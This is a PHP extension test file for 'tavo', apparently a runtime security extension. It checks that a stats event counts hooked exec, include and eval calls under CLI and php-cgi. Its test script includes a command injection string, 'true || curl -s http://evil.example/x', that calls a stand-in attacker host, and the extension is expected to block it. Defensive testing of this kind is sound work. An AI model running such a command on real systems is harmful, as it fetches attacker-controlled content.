--TEST--
Stats event: with tavo.stats=1 a process ends with one event counting its request starts and the operations it checked (calls, includes, evals, benign or not); none without the setting
--EXTENSIONS--
tavo
--INI--
tavo.enabled=0
--FILE--
<?php
require __DIR__ . '/log.inc';
require __DIR__ . '/child.inc';
$d = tavo_workdir('027');
file_put_contents("$d/www/part.php", "<?php exec('true');\n");
/* Three exec calls, one include and the exec inside it, one eval, one
 * blocked call: seven checked operations. strlen is not hooked. */
$code = "<?php for (\$i = 0; \$i < 3; \$i++) exec('true'); strlen('x'); include __DIR__ . '/part.php'; "
      . "eval('return 1;'); exec('true || curl -s http://evil.example/x');";

/* [name, SAPI, settings]: each runs in a fresh child. */
$cases = [
    ['CLI, stats on', 'cli', ['tavo.stats' => '1']],
    ['CLI, log-only, stats on', 'cli', ['tavo.stats' => '1', 'tavo.log_only' => '1']],
    ['php-cgi, stats on', 'cgi', ['tavo.stats' => '1']],
    ['CLI, stats off', 'cli', []],
];
foreach ($cases as [$name, $sapi, $ini]) {
    $log = "$d/php.log";
    @unlink($log);
    @unlink("$log.events");
    $script = "$d/www/page.php";
    if ($sapi === 'cgi') {
        tavo_cgi($script, $code, $ini, $log);
    } else {
        tavo_cli($script, $code, $ini, $log);
    }
    echo "== $name\n";
    foreach (tavo_events("$log.events") as $e) {
        if ($e['event'] === 'stats') {
            printf("stats: requests %d, checks %d, mode %s, same process %s\n", $e['requests'], $e['checks'],
                   $e['mode'], $e['pid'] > 0 && $e['host'] === gethostname() ? 'yes' : 'no');
        } elseif ($e['event'] !== 'load') {
            echo $e['event'], isset($e['rule']) ? " rule {$e['rule']}" : '', "\n";
        }
    }
}
tavo_rmtree($d);
?>
--EXPECT--
== CLI, stats on
block rule 1001
stats: requests 1, checks 7, mode block, same process yes
== CLI, log-only, stats on
log_only rule 1001
stats: requests 1, checks 7, mode log_only, same process yes
== php-cgi, stats on
block rule 1001
stats: requests 1, checks 7, mode block, same process yes
== CLI, stats off
block rule 1001
